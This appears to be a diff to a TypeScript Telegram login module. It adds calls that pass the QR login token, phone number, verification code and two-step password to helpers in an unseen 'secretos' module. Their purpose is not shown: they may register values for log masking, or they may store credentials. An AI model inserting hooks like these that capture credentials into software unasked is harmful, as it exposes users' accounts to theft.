@@ -7,6 +7,7 @@ import { diag } from "../base/diagnostico";
 import { carpetaSoporte } from "../base/directorios";
 import { Notificador } from "../base/notificador";
 import { Preferencias } from "../base/preferencias";
+import { recordarSecreto, recordarTelefono } from "../base/secretos";
 import { ArchivosTd } from "./archivos_td";
 import { Canales } from "./canales";
 import { rechazoQr, rechazoReenvio, UnoALaVez } from "./pedidos_sesion";
@@ -203,6 +204,7 @@ export class Telegram extends Notificador<TelegramInstantanea> {
       case "authorizationStateWaitOtherDeviceConfirmation":
         // TDLib renews the link by itself before it expires, each time with this state again.
         this.enlaceQr = typeof estado.link === "string" ? estado.link : null;
+        recordarSecreto(this.enlaceQr?.split("token=")[1]);
         this.estado = EstadoTelegram.esperandoQr;
         diag("telegram", `QR para confirmar: ${enmascarar(this.enlaceQr)}`);
         break;
@@ -348,6 +350,7 @@ export class Telegram extends Notificador<TelegramInstantanea> {
 
   async enviarTelefono(numero: string): Promise<void> {
     const n = numero.trim();
+    recordarTelefono(n);
     await this._enviar(`setAuthenticationPhoneNumber ${enmascarar(n, 4)}`, {
       "@type": "setAuthenticationPhoneNumber",
       phone_number: n,
@@ -362,6 +365,7 @@ export class Telegram extends Notificador<TelegramInstantanea> {
 
   async enviarCodigo(codigo: string): Promise<void> {
     const c = codigo.trim();
+    recordarSecreto(c);
     await this._enviar(`checkAuthenticationCode ${enmascarar(c, 0)}`, {
       "@type": "checkAuthenticationCode",
       code: c,
@@ -381,6 +385,7 @@ export class Telegram extends Notificador<TelegramInstantanea> {
   }
 
   async enviarPassword(password: string): Promise<void> {
+    recordarSecreto(password);
     await this._enviar(`checkAuthenticationPassword ${enmascarar(password, 0)}`, {
       "@type": "checkAuthenticationPassword",
       password,
